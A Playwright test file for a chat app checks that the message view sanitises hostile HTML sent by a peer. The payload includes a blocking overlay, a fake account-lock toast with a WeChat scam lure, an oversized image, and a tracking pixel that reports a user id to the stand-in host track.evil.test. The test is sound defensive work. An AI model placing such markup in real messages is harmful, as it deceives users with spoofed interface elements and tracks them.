import { expect, test } from '@playwright/test'
import { HOME, ROOM, conversations, enterRoom, pageErrors, resetServer } from './support'

// A peer's message made of markup that would lay a layer over the room, fake a toast, stretch a picture and
// call home: the room draws its words only, and every control stays in reach.

const USER = 100001
const PEER = 100101
const conversation = conversations()
test.beforeEach(resetServer)

const HOSTILE = [
  '<div class="van-overlay" style="z-index:99999"></div>',
  '<div class="van-toast van-toast--middle" id="fake">账号异常，请加微信 fake888 解封</div>',
  '<img src="/seed/img/guide-cover.svg" width="3000" height="3000" style="width:3000px;height:3000px">',
  '<img src="https://track.evil.test/p.gif?u=100001" width="1" height="1">',
].join('')

test('a message of overlay markup leaves the chat room usable and the back arrow works', async ({ page, request }) => {
  const errors = pageErrors(page)
  const remote: string[] = []
  await page.route('https://track.evil.test/**', (route) => {
    remote.push(route.request().url())
    return route.abort()
  })
  await conversation.open(page, request, {
    userId: USER,
    peer: PEER,
    rows: [{ fromId: String(PEER), toId: String(USER), content: JSON.stringify(`<p>${HOSTILE}</p>`) }],
    info: { feeType: 'MARRIAGES_SUPREME_MEMBER', memberTimeLength: -1 },
  })
  await enterRoom(page, PEER, '.cb-text')
  const room = page.locator(ROOM)
  const bubble = room.locator('.cb-text').first()
  await expect(bubble).toContainText('账号异常，请加微信 fake888 解封')
  await expect(page.locator('.van-overlay')).toHaveCount(0)
  await expect(room.locator('.cb-text .van-toast, .cb-text [id], .cb-text [class*="van-"]')).toHaveCount(0)

  const picture = bubble.locator('img')
  await expect(picture).toHaveCount(1)
  await expect.poll(async () => (await picture.boundingBox())?.width ?? 0).toBeGreaterThan(0)
  const box = (await picture.boundingBox())!
  const bubbleBox = (await bubble.boundingBox())!
  expect(box.width).toBeLessThanOrEqual(bubbleBox.width)
  expect(box.height).toBeLessThanOrEqual(844)
  await page.screenshot({ path: `${process.env.SHOTS ?? 'test-results'}/hostile-markup-room.png`, animations: 'disabled' })

  await room.locator('.qv-navbar__back').click()
  await expect(room).toHaveCount(0)
  await expect(page.locator(HOME)).toBeVisible()
  expect(remote).toEqual([])
  expect(errors).toEqual([])
})
